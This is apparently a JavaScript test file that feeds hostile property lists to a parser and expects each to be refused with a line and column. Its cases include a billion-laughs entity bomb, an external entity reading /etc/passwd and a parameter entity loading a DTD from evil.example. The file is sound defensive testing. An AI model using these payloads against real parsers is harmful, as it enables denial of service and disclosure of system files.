'use strict';
// Property lists made to cause harm, each refused at once with the place of
// what is refused. Engines' XML parsers differ on these (one expands nested
// entities until the page runs out of memory), so every engine must give
// exactly these answers.
const { openByDrop } = require('./open-in-page');

const DECLARATION = '<?xml version="1.0" encoding="UTF-8"?>';
const STANDARD_TYPE = '<!DOCTYPE plist PUBLIC "-//Apple//DTD PLIST 1.0//EN" ' +
  '"http://www.apple.com/DTDs/PropertyList-1.0.dtd">';

function lines(...parts) {
  return parts.join('\n') + '\n';
}

// Ten levels of entities, each ten of the one before: a billion "lol"s.
function billionLaughs() {
  const entities = [' <!ENTITY lol0 "lol">'];
  for (let level = 1; level <= 9; level += 1) {
    entities.push(` <!ENTITY lol${level} "${`&lol${level - 1};`.repeat(10)}">`);
  }
  return lines(DECLARATION, '<!DOCTYPE plist [', ...entities, ']>', '<plist version="1.0">',
    '<dict><key>a</key><string>&lol9;</string></dict>', '</plist>');
}

function manyAttributes(count) {
  const attributes = Array.from({ length: count }, (_, index) => ` a${index}="${index}"`).join('');
  return lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0">', `<dict${attributes}>`, '</dict>', '</plist>');
}

function nested(levels) {
  // The root dictionary is the first level.
  const arrays = levels - 1;
  return lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0">',
    '<dict><key>deep</key>' + '<array>'.repeat(arrays) + '</array>'.repeat(arrays) + '</dict>', '</plist>');
}

function refused(name, reason) {
  return { status: `Could not open ${name}: ${reason}.`, notKept: [] };
}

const cases = [
  {
    name: 'billion laughs',
    input: { name: 'laughs.plist', text: billionLaughs() },
    expected: refused('laughs.plist', 'it declares entities, which a property list does not use (line 3, column 2)'),
  },
  {
    name: 'an external entity that names a file',
    input: {
      name: 'passwd.plist',
      text: lines(DECLARATION, '<!DOCTYPE plist [<!ENTITY pw SYSTEM "file:///etc/passwd">]>',
        '<plist version="1.0"><dict><key>a</key><string>a&pw;b</string></dict></plist>'),
    },
    expected: refused('passwd.plist', 'it declares entities, which a property list does not use (line 2, column 18)'),
  },
  {
    name: 'a parameter entity',
    input: {
      name: 'parameter.plist',
      text: lines(DECLARATION, '<!DOCTYPE plist [', '  <!ENTITY % remote SYSTEM "http://evil.example/x.dtd">',
        '  %remote;', ']>', '<plist version="1.0"><dict/></plist>'),
    },
    expected: refused('parameter.plist', 'it declares entities, which a property list does not use (line 3, column 3)'),
  },
  {
    name: 'an internal subset without entities',
    input: {
      name: 'subset.plist',
      text: lines(DECLARATION, '<!DOCTYPE plist [<!ELEMENT plist ANY>]>', '<plist version="1.0"><dict/></plist>'),
    },
    expected: refused('subset.plist', 'its document type declaration has an internal subset, ' +
      'which a property list does not use (line 2, column 17)'),
  },
  {
    name: 'an unknown entity',
    input: {
      name: 'unknown.plist',
      text: lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0">', '<dict>',
        '  <key>import-url</key>', '  <string>a&pw;b</string>', '</dict>', '</plist>'),
    },
    expected: refused('unknown.plist', 'it holds the unknown entity "&pw;" (line 6, column 12)'),
  },
  {
    name: '100,000 attributes',
    input: { name: 'attributes.plist', text: manyAttributes(100000) },
    expected: refused('attributes.plist',
      'the <dict> element has the attribute "a0", which a property list does not use (line 4, column 7)'),
  },
  {
    name: 'markup in a string',
    input: {
      name: 'markup.plist',
      text: lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0">', '<dict>',
        '  <key>import-url</key>', '  <string>a<b>X</b>c</string>', '</dict>', '</plist>'),
    },
    expected: refused('markup.plist', 'a <string> holds the element <b>, but it holds only text (line 6, column 12)'),
  },
  {
    name: 'a dictionary in a key',
    input: {
      name: 'key.plist',
      text: lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0">', '<dict>',
        '  <key>a<dict/></key>', '  <string>b</string>', '</dict>', '</plist>'),
    },
    expected: refused('key.plist', 'a <key> holds the element <dict>, but it holds only text (line 5, column 9)'),
  },
  {
    name: '65 levels',
    input: { name: 'deep.plist', text: nested(65) },
    expected: refused('deep.plist', 'it nests values more than 64 levels deep (line 4, column 463)'),
  },
  {
    name: 'two roots',
    input: {
      name: 'two.plist',
      text: lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0"><dict/></plist>',
        '<plist version="1.0"><dict><key>import-url</key><string>x</string></dict></plist>'),
    },
    expected: refused('two.plist', 'it holds a second root element, <plist> (line 4, column 1)'),
  },
  {
    name: 'a string holding "]]>" outside a CDATA section',
    input: {
      name: 'cdata.plist',
      text: lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0">', '<dict>',
        '  <key>import-url</key>', '  <string>a]]>b</string>', '</dict>', '</plist>'),
    },
    expected: refused('cdata.plist',
      'it is not well-formed XML (line 6, column 12: "]]>" is allowed only to end a CDATA section)'),
  },
];

module.exports = { title: 'hostile property lists', run: openByDrop, cases };
